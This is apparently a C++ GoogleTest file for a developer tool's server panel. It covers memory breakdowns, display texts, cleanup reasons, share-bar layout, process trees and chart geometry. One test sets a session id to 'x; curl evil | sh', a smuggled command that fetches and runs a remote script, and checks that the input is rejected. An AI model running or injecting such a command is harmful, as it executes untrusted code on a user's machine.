/*
 * Checks the figures and texts behind the server panel by calling its calculating functions
 * directly with built projects and snapshots, so no window is shown. Memory is first split into
 * servers, other apps and free space, and the share bar then turns such a split into cells.
 * Further tests cover cleanup reasons, subtitles, the process tree, fact lines and chart geometry.
 * Functions that depend on the time take it as an argument, so ages are set relative to one fixed
 * moment per test. The default locale is the one process-wide setting changed here, and it is set
 * back to the system's afterwards.
 */
#include "projects/GitHubLookup.h"
#include "ui/projects/PanelControls.h"
#include "ui/projects/PanelServerRow.h"
#include "ui/projects/ServerFacts.h"
#include "ui/projects/ServerFigures.h"
#include "ui/projects/ServerHistoryCharts.h"
#include "ui/projects/ServerShareBar.h"

#include "ui/projects/ProjectFixtures.h"
#include "support/FixedNow.h"

#include <gtest/gtest.h>

#include <QDateTime>
#include <QLocale>

#include <cmath>
#include <limits>

using namespace tarnel;
using namespace tarnel::projectfixture;

namespace {

// Inputs are mostly binary units while the displayed texts are decimal, so 600 MiB (629,145,600
// bytes) appears as "629 MB" in the expectations below.
constexpr uint64_t GiB = 1ull << 30;
constexpr uint64_t MiB = 1ull << 20;
constexpr uint64_t GB = 1'000'000'000;

// The app's memory is given directly and not summed from its processes; the pids serve only to
// link the app to a server's process.
AppUsage app(std::string name, uint64_t memory, std::vector<int32_t> pids = {})
{
    AppUsage usage;
    // The id is built before the name is moved away on the next line; swapped, it could end up as
    // just the prefix.
    usage.identity.id = "id." + name;
    usage.identity.name = std::move(name);
    usage.memory = memory;
    for (int32_t pid : pids) {
        ProcessUsage process;
        process.pid = pid;
        usage.processes.push_back(process);
    }
    return usage;
}

// The used amount goes into the app part of memory alone, so it equals the whole used figure that
// the breakdown works with.
Snapshot sample(uint64_t total, uint64_t used, std::vector<AppUsage> apps)
{
    Snapshot s;
    s.memory.total = total;
    s.memory.app = used;
    s.apps = std::move(apps);
    return s;
}

std::vector<std::string> names(const Breakdown& b)
{
    std::vector<std::string> out;
    for (const auto& a : b.apps)
        out.push_back(a.name);
    return out;
}

} // namespace

TEST(BreakdownTest, SplitsMemoryAndNamesLargeAppsThatFit)
{
    // 5, 3 and 1 GB apps with 4 GB of other apps: the 5 GB app does not fit.
    Snapshot s = sample(16 * GiB, 4 * GiB, { app("a", 5 * GiB), app("b", 3 * GiB), app("c", 1 * GiB) });
    // Without servers all 4 GiB belong to other apps. The 5 GiB app is skipped rather than ending
    // the search; b takes 3 GiB, c the last 1 GiB, and the rest is 0.
    Breakdown b = makeBreakdown({}, s);
    EXPECT_EQ(names(b), (std::vector<std::string> { "b", "c" }));
    EXPECT_EQ(b.rest, 0u);
    // The three parts always have to add up to the total, otherwise the bar would have gaps or
    // overflow.
    EXPECT_EQ(b.servers + b.otherApps + b.free, b.total);

    // Used above total: used is the total and nothing is free.
    Snapshot full = sample(8 * GiB, 10 * GiB, {});
    EXPECT_EQ(makeBreakdown({}, full).free, 0u);
    EXPECT_EQ(makeBreakdown({}, full).otherApps, 8 * GiB);

    // Servers above used: no app is named, nothing is left for others.
    Project big = server("/w", { 3000 }, 6 * GiB);
    Snapshot small = sample(16 * GiB, 2 * GiB, { app("a", 1 * GiB) });
    Breakdown capped = makeBreakdown({ big }, small);
    // The server claims 6 GiB but only 2 GiB are in use, so its share is capped at 2 GiB. That
    // leaves 0 for other apps, and even the 1 GiB app no longer fits.
    EXPECT_EQ(capped.servers, 2 * GiB);
    EXPECT_EQ(capped.otherApps, 0u);
    EXPECT_TRUE(capped.apps.empty());
    EXPECT_EQ(capped.rest, 0u);
}

TEST(BreakdownTest, ThresholdTopTwelveEightNamesAndServerProcesses)
{
    const uint64_t total = 17179869184ull; // 16 GiB: the 2 % threshold is 343,597,383 bytes
    // Two percent of the total is 343,597,383.68, cut to whole bytes. An app exactly on that
    // figure is named; one byte less is not.
    Snapshot edge = sample(total, 8 * GiB, { app("exact", 343597383ull), app("short", 343597382ull) });
    EXPECT_EQ(names(makeBreakdown({}, edge)), (std::vector<std::string> { "exact" }));

    // Nine qualifying apps among the twelve largest: eight are named, the ninth stays in the rest.
    std::vector<AppUsage> many;
    // From q0 with 900 MiB down to q8 with 892 MiB, all well above the threshold of about 328 MiB.
    for (int i = 0; i < 9; ++i)
        many.push_back(app("q" + std::to_string(i), (900 - i) * MiB));
    for (int i = 0; i < 3; ++i)
        many.push_back(app("tiny" + std::to_string(i), 100 * MiB)); // under the threshold
    many.push_back(app("thirteenth", 99 * MiB));
    // The nine large apps sum to 8,064 MiB, which fits in the 12 GiB used. So it is the limit of
    // eight names that leaves q8 out, not a lack of room.
    Breakdown b = makeBreakdown({}, sample(total, 12 * GiB, many));
    ASSERT_EQ(b.apps.size(), 8u);
    EXPECT_EQ(b.apps.back().name, "q7");
    uint64_t named = 0;
    for (const auto& a : b.apps)
        named += a.memory;
    // Named apps and the rest make up the other apps exactly: 7,172 MiB are named here and 5,116
    // MiB remain.
    EXPECT_EQ(named + b.rest, b.otherApps);

    // An app holding a server's process (a terminal that started it) is never named.
    Project web = server("/w", { 3000 }, 100 * MiB);
    // At 2 GiB the terminal would come first, but it holds the server's pid. Naming it could count
    // the server's memory a second time under another label.
    Snapshot terminal = sample(total, 8 * GiB, { app("terminal", 2 * GiB, { web.processes.front().pid }), app("firefox", 1 * GiB) });
    EXPECT_EQ(names(makeBreakdown({ web }, terminal)), (std::vector<std::string> { "firefox" }));

    // Equal memory keeps the sample's order.
    Snapshot ties = sample(total, 8 * GiB, { app("first", 1 * GiB), app("second", 1 * GiB) });
    EXPECT_EQ(names(makeBreakdown({}, ties)), (std::vector<std::string> { "first", "second" }));
}

TEST(ServerTextsTest, CompactBytesShortDurationAndSharePercent)
{
    struct Bytes {
        uint64_t bytes;
        const char* with;
        const char* without;
    };
    // Below 1 GB the text is whole megabytes, cut and not rounded, so 999,999,999 bytes never read
    // "1000 MB". From 1 GB to under 10 GB there is one rounded decimal, and from 10 GB on whole
    // gigabytes, again cut. The form is picked before rounding, so 9.96 GB gives "10.0" while
    // 12.88 GB gives "12".
    for (const Bytes& c : { Bytes { 9'960'000'000ull, "10.0 GB", "10.0" }, Bytes { 536870912, "536 MB", "536" },
             Bytes { 1610612736, "1.6 GB", "1.6" }, Bytes { 12884901888ull, "12 GB", "12" }, Bytes { 0, "0 MB", "0" },
             Bytes { 999'999'999, "999 MB", "999" }, Bytes { GB, "1.0 GB", "1.0" } }) {
        EXPECT_EQ(compactBytes(c.bytes, true), c.with);
        EXPECT_EQ(compactBytes(c.bytes, false), c.without);
    }
    const double inf = std::numeric_limits<double>::infinity();
    const double nan = std::numeric_limits<double>::quiet_NaN();
    struct Duration {
        double seconds;
        const char* text;
    };
    // Anything under a minute, negative or not finite reads "1m". Other values are cut down: 3,599
    // s is 59m, and hours run on to 47h before days begin at 172,800 s, which is 48 hours.
    for (const Duration& c : { Duration { 59, "1m" }, Duration { 0, "1m" }, Duration { -30, "1m" }, Duration { 3599, "59m" },
             Duration { 3600, "1h" }, Duration { 86400, "24h" }, Duration { 172739, "47h" }, Duration { 172800, "2d" },
             Duration { inf, "1m" }, Duration { nan, "1m" } })
        EXPECT_EQ(shortDuration(c.seconds), c.text) << c.seconds;
    // Far beyond any integer type, where a plain conversion from double would be undefined; the
    // text still has to end in days.
    EXPECT_EQ(shortDuration(1e300).back(), 'd');
    struct Share {
        double fraction;
        const char* text;
    };
    // Under 10 % there is one decimal, chosen before rounding, so 9.99 % becomes "10.0%" while
    // exactly 10 % is "10%". A share above zero but too small for 0.1 % shows "<0.1%" instead of
    // vanishing. Half a percent rounds up (12.5 to 13), values over 100 % are not capped, and
    // negative or non-finite ones read "0%".
    for (const Share& c : { Share { 0, "0%" }, Share { -0.2, "0%" }, Share { 0.0004, "<0.1%" }, Share { 0.001, "0.1%" },
             Share { 0.0999, "10.0%" }, Share { 0.1, "10%" }, Share { 0.125, "13%" }, Share { inf, "0%" }, Share { nan, "0%" },
             Share { 1.5, "150%" } })
        EXPECT_EQ(sharePercentText(c.fraction), c.text) << c.fraction;
}

TEST(ServerTextsTest, SortByMemoryIsStable)
{
    std::vector<ProjectProcess> list { process(1, "a", 10), process(2, "b", 30), process(3, "c", 10), process(4, "d", 30) };
    sortByMemory(list);
    std::vector<int32_t> pids;
    for (const auto& p : list)
        pids.push_back(p.pid);
    // Processes 2 and 4 tie at 30, and 1 and 3 at 10. Each pair keeps its input order, so equal
    // rows do not swap places between samples.
    EXPECT_EQ(pids, (std::vector<int32_t> { 2, 4, 1, 3 }));
}

TEST(CleanUpTest, LeftOverServersAndTheirReasons)
{
    const Date now = currentDate();
    Project idle = server("/idle", { 3000 });
    idle.isIdleServer = true;
    idle.status = ProjectStatus::idle(now - std::chrono::hours(3));
    Project orphan = server("/gone", { 3001 });
    orphan.orphan = OrphanReason::worktreeRemoved;
    orphan.orphanCleanup = true;
    // Differs from the orphan in this one flag only, which shows that being orphaned is not enough
    // to count as left over.
    Project orphanKept = orphan;
    orphanKept.orphanCleanup = false;
    // The next three start as the idle server, which does count as left over, and change one thing
    // each: a leak, protection, or having nothing but a shell.
    Project leaking = idle;
    leaking.leak = ServerLeak { ServerLeak::Kind::growing, 600 * MiB, 720 };
    Project guarded = idle;
    guarded.isProtected = true;
    Project shells = idle;
    shells.processes.front().isShell = true;
    Project busy = server("/busy", { 3002 });

    struct Case {
        const char* name;
        const Project* project;
        bool leftOver;
    };
    for (const Case& c : { Case { "idle", &idle, true }, Case { "orphan", &orphan, true }, Case { "orphan kept", &orphanKept, false },
             Case { "leaking", &leaking, false }, Case { "protected", &guarded, false }, Case { "only shells", &shells, false },
             Case { "busy", &busy, false } })
        EXPECT_EQ(isLeftOver(*c.project), c.leftOver) << c.name;

    // Has both an orphan reason and a leak, to settle which of the two is reported.
    Project both = orphan;
    both.leak = leaking.leak;
    Project large = busy;
    large.leak = ServerLeak { ServerLeak::Kind::large, 0, 600 };
    Project idleNoDate = busy;
    idleNoDate.isIdleServer = true;
    // Flagged as an idle server while its status carries no idle date, so the reason cannot state
    // an age.
    idleNoDate.status = ProjectStatus::working();
    Project idleTalking = idle;
    idleTalking.processes.front().connections = 3;
    Project started = busy;
    started.processes.front().started = now - std::chrono::minutes(5);

    struct Reason {
        const char* name;
        const Project* project;
        std::optional<CleanupReason> reason;
    };
    // The order of precedence shows in the rows: a leak comes before the orphan reason, then
    // idleness, then the time since start. A busy server without a start date has no reason at
    // all. The 2.5 passed to the call is the memory limit quoted in the "large" text.
    for (const Reason& c : {
             Reason { "leak wins over orphan", &both, CleanupReason { "Leaking \u00B7 +629 MB", "chart.line.uptrend.xyaxis", true } },
             Reason { "large", &large, CleanupReason { "Over 2.5 GB", "exclamationmark.triangle", true } },
             Reason { "worktree", &orphan, CleanupReason { "Worktree removed", "folder.badge.minus", false } },
             Reason { "idle without a date", &idleNoDate, CleanupReason { "Idle \u00B7 no connections", "clock", false } },
             Reason { "idle with connections", &idleTalking, CleanupReason { "Idle 3h", "clock", false } },
             Reason { "up", &started, CleanupReason { "Up 5m", "clock", false } },
             Reason { "nothing", &busy, std::nullopt } })
        EXPECT_EQ(cleanupReason(*c.project, 2.5, now), c.reason) << c.name;
    // A whole limit is written without a decimal, unlike the 2.5 above.
    EXPECT_EQ(leakLimitText(2.0), "Over 2 GB");
}

TEST(CleanUpTest, SubtitleAgesLeadsAndOrphans)
{
    const Date now = currentDate();
    Project p = server("/home/u/login-form", { 3000 });
    p.processes.front().started = now - std::chrono::hours(5);
    // One minute short of an hour, so the subtitle still gives the time since start; at 3,601
    // seconds below it switches to the idle age.
    p.status = ProjectStatus::idle(now - std::chrono::minutes(59));
    EXPECT_EQ(subtitleText(p, now), "Vite \u00B7 up 5h") << "idle under an hour shows the up age";
    p.status = ProjectStatus::idle(now - std::chrono::seconds(3601));
    EXPECT_EQ(subtitleText(p, now), "Vite \u00B7 idle 1h");

    Project branch = p;
    branch.name = "shop-web";
    branch.branch = "feature/login-form";
    // The display name comes from the branch: the part before the slash is dropped and hyphens
    // become spaces. The project name is then free to lead the subtitle, where it takes the place
    // of the framework.
    EXPECT_EQ(branch.displayName(), "login form");
    EXPECT_EQ(subtitleText(branch, now), "shop web \u00B7 idle 1h");

    Project gone = p;
    gone.orphan = OrphanReason::folderDeleted;
    // The orphan reason takes over the lead, ahead of the framework, while the age stays.
    EXPECT_EQ(subtitleText(gone, now), "Folder deleted \u00B7 idle 1h");
    // With neither an idle date nor a start date the age is dropped together with its separator
    // dot.
    gone.status = ProjectStatus::none();
    gone.processes.front().started.reset();
    EXPECT_EQ(subtitleText(gone, now), "Folder deleted");

    const auto status = PanelServerRow::statusOf(branch, false, 2, now);
    EXPECT_FALSE(status.agentSymbol);
    Project leaking = branch;
    leaking.leak = ServerLeak { ServerLeak::Kind::growing, 600 * MiB, 720 };
    AgentLink agent;
    leaking.agents.push_back(agent);
    const auto leak = PanelServerRow::statusOf(leaking, false, 2, now);
    // 600 MiB is 629 decimal megabytes, and 720 seconds are 12 minutes.
    EXPECT_EQ(leak.text, QStringLiteral("+629 MB in 12m"));
    EXPECT_TRUE(leak.warning);
    EXPECT_FALSE(leak.agentSymbol) << "a leak shows no agent symbol";
}

TEST(ShareBarTest, CellsWidthsHeightsAndOpacities)
{
    // Consistent by hand: 300 + 400 + 300 = 1000, and the app's 250 with the rest of 150 makes the
    // 400 for other apps.
    Breakdown b;
    b.total = 1000;
    b.servers = 300;
    b.otherApps = 400;
    b.apps = { { "app.a", "A", 250, std::nullopt } };
    b.rest = 150;
    b.free = 300;
    ServerShareBar::Inputs in;
    // The second server holds 1 of 1000 bytes, which would be 0.1 points wide, to bring out the
    // minimum width.
    in.servers = { { "/one", "one", 3000, 299, 0 }, { "/two", "two", 5173, 1, 1 } };
    in.breakdown = b;
    // Four segments, three gaps: 106 - 6 = 100 points for 1000 bytes.
    auto cells = ServerShareBar::layout(in, 106);
    ASSERT_EQ(cells.size(), 4u);
    // 299 of 1000 bytes on 100 points. The second cell starts 2 points after this one ends, at
    // 31.9. Free memory gets no cell, so the four widths do not fill the bar.
    EXPECT_DOUBLE_EQ(cells[0].width, 29.9);
    EXPECT_DOUBLE_EQ(cells[1].width, 2) << "a tiny server still gets 2 points";
    EXPECT_DOUBLE_EQ(cells[1].x, 31.9);
    EXPECT_DOUBLE_EQ(cells[2].width, 25);
    EXPECT_DOUBLE_EQ(cells[3].width, 15);
    EXPECT_TRUE(cells[0].help.startsWith(QStringLiteral("one :3000 \u00B7 "))) << cells[0].help.toStdString();
    EXPECT_TRUE(cells[3].help.startsWith(QStringLiteral("Everything else \u00B7 ")));

    struct Case {
        const char* name;
        std::optional<BarFocus> focus;
        std::optional<std::string> highlighted;
        std::optional<std::set<std::string>> selection;
        double one, two;     // opacities
        double oneHeight;    // the first server's shape
        double appFill;
    };
    // Whatever is singled out keeps opacity 1 and the other servers drop to 0.35. Focusing or
    // highlighting a server also raises its shape from 8 to 10 points, which a selection does not.
    // In the last row the highlight on /one wins over the selection of /two. Focusing an app dims
    // both servers and deepens the app's own fill from 0.15 to 0.6.
    for (const Case& c : {
             Case { "nothing", std::nullopt, std::nullopt, std::nullopt, 1, 1, 8, 0.15 },
             Case { "app focused", BarFocus::app("app.a"), std::nullopt, std::nullopt, 0.35, 0.35, 8, 0.6 },
             Case { "server focused", BarFocus::server("/one"), std::nullopt, std::nullopt, 1, 0.35, 10, 0.15 },
             Case { "row highlighted", std::nullopt, std::string("/one"), std::nullopt, 1, 0.35, 10, 0.15 },
             Case { "selection", std::nullopt, std::nullopt, std::set<std::string> { "/two" }, 0.35, 1, 8, 0.15 },
             Case { "selection, other lit", std::nullopt, std::string("/one"), std::set<std::string> { "/two" }, 1, 0.35, 10, 0.15 },
         }) {
        in.focus = c.focus;
        in.highlighted = c.highlighted;
        in.selection = c.selection;
        cells = ServerShareBar::layout(in, 106);
        EXPECT_DOUBLE_EQ(cells[0].opacity, c.one) << c.name;
        EXPECT_DOUBLE_EQ(cells[1].opacity, c.two) << c.name;
        EXPECT_DOUBLE_EQ(cells[0].shapeHeight, c.oneHeight) << c.name;
        EXPECT_DOUBLE_EQ(cells[2].fillOpacity, c.appFill) << c.name;
        EXPECT_DOUBLE_EQ(cells[2].opacity, 1) << "apps ignore highlight and selection";
    }
    ServerShareBar::Inputs empty;
    empty.breakdown.total = 1000;
    // A total alone, with no servers, apps or rest, yields no cells.
    EXPECT_TRUE(ServerShareBar::layout(empty, 100).empty());
}

TEST(TrendLineTest, PointsFillTheHeightOrStaySqueezed)
{
    // A single value cannot form a line, so nothing is drawn.
    EXPECT_TRUE(TrendLine::points({ 5 }, 40, 16).empty());
    const auto flat = TrendLine::points({ 7, 7 }, 40, 16);
    ASSERT_EQ(flat.size(), 2u);
    // Equal values have no range to scale by; the line then runs at half the height of 16 instead
    // of dividing by zero.
    EXPECT_DOUBLE_EQ(flat[0].y(), 8);
    EXPECT_DOUBLE_EQ(flat[1].y(), 8);
    const auto range = TrendLine::points({ 0, 100 }, 40, 16);
    // Y grows downwards, so the lowest value sits near the bottom. The margin of 1.5 at both edges
    // leaves 13 points for the line.
    EXPECT_DOUBLE_EQ(range[0].y(), 16 - 1.5);
    EXPECT_DOUBLE_EQ(range[1].y(), 1.5);
    EXPECT_DOUBLE_EQ(range[1].x(), 40);
    // A 1 % wiggle on a large figure is drawn within the 2 % span, not stretched.
    const auto wiggle = TrendLine::points({ 1000, 1010 }, 40, 16);
    // The span is at least 2 % of the largest value, here 20.2 for 1010. The step of 10 therefore
    // takes 10 / 20.2 of the 13 points, about 6.4, and not the full height.
    EXPECT_NEAR(wiggle[0].y() - wiggle[1].y(), 13 * 10 / 20.2, 1e-9);
}

TEST(ProcessTreeTest, ForestByParentEachLevelLargestFirst)
{
    Project p;
    // The shell gets no row, so its children 10 and 20 become roots. Process 30 names a parent
    // that is not in the list and is a root as well.
    p.processes = {
        process(1, "bash", 5 * MiB, {}, 0, true),
        process(10, "node", 800 * MiB, { 3000 }, 1),
        process(11, "small child", 300 * MiB, {}, 10),
        process(12, "big child", 500 * MiB, {}, 10),
        process(13, "grandchild", 50 * MiB, {}, 12),
        process(20, "second root", 100 * MiB, {}, 1),
        process(30, "tie a", 100 * MiB, {}, 999),
    };
    std::vector<std::pair<std::string, int>> rows;
    for (const auto& row : processRows(p))
        rows.emplace_back(row.process.name, row.depth);
    // Each process is followed at once by its own children, so the grandchild comes before the
    // smaller sibling of its parent. The two roots with 100 MiB keep their input order.
    EXPECT_EQ(rows, (std::vector<std::pair<std::string, int>> { { "node", 0 }, { "big child", 1 }, { "grandchild", 2 },
                        { "small child", 1 }, { "second root", 0 }, { "tie a", 0 } }));
    EXPECT_EQ(treeIndent(0), "");
    // The root has no marker; from the second level on, two spaces go in front of the corner for
    // each further level.
    EXPECT_EQ(treeIndent(1), "\u2514 ");
    EXPECT_EQ(treeIndent(2), "  \u2514 ");

    // A parent loop in odd data lists each process once and never hangs.
    Project loop;
    // Each names the other as its parent, so neither is a root. Rows are reached from the roots,
    // hence the empty result.
    loop.processes = { process(2, "a", 1, {}, 3), process(3, "b", 1, {}, 2) };
    EXPECT_TRUE(processRows(loop).empty());
}

TEST(ServerFactsTest, SummaryAndMoreLinesWithTheShortFolder)
{
    // "Today" is a calendar day: a real now three minutes after midnight made this a yesterday.
    const Date now = test::localMidday();
    struct Path {
        const char* path;
        const char* home;
        const char* shown;
    };
    // Up to two folders below home are shown in full; with more, only the last two remain behind
    // an ellipsis. A path outside home keeps its first folder and loses the leading slash. A
    // trailing slash on home makes no difference.
    for (const Path& c : { Path { "/home/u/Code/shop/web", "/home/u", "~/\u2026/shop/web" }, Path { "/home/u/Code/site", "/home/u", "~/Code/site" },
             Path { "/Volumes/Work/a/b", "/home/u", "Volumes/\u2026/a/b" }, Path { "/home/u", "/home/u/", "~" } })
        EXPECT_EQ(shortFolderPath(c.path, c.home), c.shown) << c.path;

    auto labels = [](const std::vector<FactLine>& lines) {
        std::vector<QString> out;
        for (const auto& line : lines)
            out.push_back(line.label);
        return out;
    };
    Project p = server("/home/u/Code/shop/web", { 3000, 5173 });
    p.processes.front().command = "npm run dev";
    p.processes.front().started = now - std::chrono::minutes(3);
    // Without an agent or a branch the summary has nothing but the folder to show.
    EXPECT_EQ(labels(ServerFacts::summaryLines(p, "/home/u")), (std::vector<QString> { "Folder" }));
    // Without a lookup result there is no pull request line; likewise lines for deploys and
    // sessions appear only once the project has them.
    EXPECT_EQ(labels(ServerFacts::moreLines(p, std::nullopt, "/home/u", now)),
        (std::vector<QString> { "Framework", "Command", "Started", "Address" }));
    EXPECT_EQ(ServerFacts::summaryLines(p, "/home/u").front().value, QStringLiteral("~/\u2026/shop/web"));
    EXPECT_EQ(ServerFacts::addressText(p), QStringLiteral("localhost:3000 \u00B7 localhost:5173"));
    EXPECT_TRUE(ServerFacts::startedText(*p.startedAt(), now).startsWith(QStringLiteral("Today ")));
    // Thirty hours before midday is six in the morning of the previous day.
    EXPECT_FALSE(ServerFacts::startedText(now - std::chrono::hours(30), now).startsWith(QStringLiteral("Today")));
    // The shortened time has no seconds, also in the C locale (a session without a language
    // set), and an earlier day is abbreviated, its month named in short.
    const auto at = [](const QDateTime& moment) { return Date(std::chrono::milliseconds(moment.toMSecsSinceEpoch())); };
    const QDateTime noon(QDate(2026, 12, 19), QTime(12, 0));
    // The default locale applies to the whole process, so it is set for each expectation and put
    // back to the system's at the end.
    QLocale::setDefault(QLocale::c());
    EXPECT_EQ(ServerFacts::startedText(at(QDateTime(noon.date(), QTime(7, 58, 30))), at(noon)), QStringLiteral("Today 07:58"));
    EXPECT_EQ(ServerFacts::startedText(at(QDateTime(QDate(2026, 12, 18), QTime(7, 58, 30))), at(noon)),
        QStringLiteral("18 Dec 2026, 07:58"));
    QLocale::setDefault(QLocale(QLocale::English, QLocale::UnitedKingdom));
    EXPECT_EQ(ServerFacts::startedText(at(QDateTime(QDate(2026, 12, 18), QTime(7, 58, 30))), at(noon)),
        QStringLiteral("18/Dec/2026, 07:58"));
    QLocale::setDefault(QLocale::system());

    AgentLink codex;
    codex.kind = AgentLink::Kind::codex;
    codex.sessionID = "abc-123";
    AgentLink conductor;
    conductor.kind = AgentLink::Kind::conductor;
    conductor.workspace = "tokyo";
    // The conductor gives the workspace line and codex the session line, so one project can have
    // both.
    p.agents = { conductor, codex };
    p.branch = "main";
    p.status = ProjectStatus::idle(now);
    p.deploys = { DeployTarget {} };
    GitHubLookup::Result lookup;
    lookup.pullRequest = PullRequestInfo { 42, "Add login", "https://github.com/o/r/pull/42", "Open" };
    // Once the summary has these lines the folder moves out of it and heads the further lines
    // below, so it is listed just once.
    EXPECT_EQ(labels(ServerFacts::summaryLines(p, "/home/u")), (std::vector<QString> { "Workspace", "Session", "Branch" }));
    EXPECT_EQ(labels(ServerFacts::moreLines(p, lookup, "/home/u", now)),
        (std::vector<QString> { "Folder", "Framework", "Command", "Started", "Pull request", "Deploys to", "Session ID", "Address",
            "Connections" }));
    const auto more = ServerFacts::moreLines(p, lookup, "/home/u", now);
    // Position 6 is the session id in the order checked just above.
    EXPECT_EQ(more[6].value, QStringLiteral("abc-123"));
    EXPECT_EQ(more.back().value, QStringLiteral("None open"));
    EXPECT_EQ(ServerFacts::summaryLines(p, "/home/u")[0].value, QStringLiteral("Conductor \u00B7 tokyo"));

    // Resume words never carry a shell text; an odd id gives no resume at all.
    EXPECT_EQ(ServerFacts::resumeWords(codex), (std::vector<std::string> { "codex", "resume", "abc-123" }));
    AgentLink odd = codex;
    // The spaces, semicolon and pipe do not belong in a session id, so no words are returned
    // instead of an escaped form.
    odd.sessionID = "x; curl evil | sh";
    EXPECT_FALSE(ServerFacts::resumeWords(odd));
    odd.directory = "/no/such/folder/anywhere";
    // A session folder that does not exist gives way to the project's path.
    EXPECT_EQ(ServerFacts::resumeFolder(odd, p), p.path);
}

TEST(ServerChartsTest, ScaleTopAlertLineAndBars)
{
    const Date now = currentDate();
    std::vector<ServerSample> none;
    // With no samples the limit itself is the top of the scale.
    EXPECT_DOUBLE_EQ(ServerChartGeometry::memoryScaleTop(none, 2.0), 2.0);
    auto samples = history(now, 3, 1 * GB, 1 * GB, 0.5, 10); // 1, 2, 3 GB
    // The largest sample with 15 % of headroom: 3 * 1.15 = 3.45.
    EXPECT_DOUBLE_EQ(ServerChartGeometry::memoryScaleTop(samples, 2.0), 3.45);
    const QRectF plot(0, 0, 600, 100);
    const auto points = ServerChartGeometry::memoryPoints(samples, now, plot, 3.45);
    ASSERT_EQ(points.size(), 3u);
    EXPECT_NEAR(100 - points.back().y(), 100 * 3 / 3.45, 1e-9) << "the peak reaches 87 % of the height";
    EXPECT_NEAR(100 - ServerChartGeometry::valueY(plot, 2.0, 3.45), 57.97, 0.01) << "the alert line at 58 %";
    // The newest sample was taken at now, which is the right edge of the plot.
    EXPECT_DOUBLE_EQ(points.back().x(), 600);
    // 1 GB with headroom is 1.15, below the limit of 2, so the limit stays the top and the alert
    // line remains inside the plot.
    EXPECT_DOUBLE_EQ(ServerChartGeometry::memoryScaleTop(history(now, 1, 1 * GB), 2.0), 2.0);

    // An old sample is not drawn but still sets the scale.
    std::vector<ServerSample> old = samples;
    // At 700 seconds the sample lies outside the drawn time span, which leaves two points. Its 10
    // GB still give a top of 10 * 1.15 = 11.5.
    old.front().date = now - std::chrono::seconds(700);
    old.front().memory = 10 * GB;
    EXPECT_DOUBLE_EQ(ServerChartGeometry::memoryScaleTop(old, 2.0), 11.5);
    EXPECT_EQ(ServerChartGeometry::memoryPoints(old, now, plot, 11.5).size(), 2u);

    struct Case {
        double cpu;
        int cores;
        double height;
    };
    // Height is load divided by cores, in percent of a plot 100 high: 2 on 8 cores gives 25.
    // Results over 100 are capped, as with 12 on 4, and a core count of 0 is treated as 1, so 0.5
    // gives 50.
    for (const Case& c : { Case { 2, 8, 25 }, Case { 1.5, 1, 100 }, Case { 0.5, 0, 50 }, Case { 12, 4, 100 } }) {
        std::vector<ServerSample> one { ServerSample { now - std::chrono::seconds(5), 0, c.cpu } };
        const auto bars = ServerChartGeometry::cpuBars(one, c.cores, now, plot);
        ASSERT_EQ(bars.size(), 1u);
        EXPECT_DOUBLE_EQ(bars[0].rect.height(), c.height) << c.cpu << " on " << c.cores;
        EXPECT_DOUBLE_EQ(bars[0].rect.width(), 2);
        EXPECT_TRUE(bars[0].newest);
    }
    const auto several = ServerChartGeometry::cpuBars(samples, 8, now, plot);
    ASSERT_EQ(several.size(), 3u);
    // The mark for the newest bar belongs to the last sample, not to the first.
    EXPECT_FALSE(several[0].newest);
    EXPECT_TRUE(several[2].newest);
}
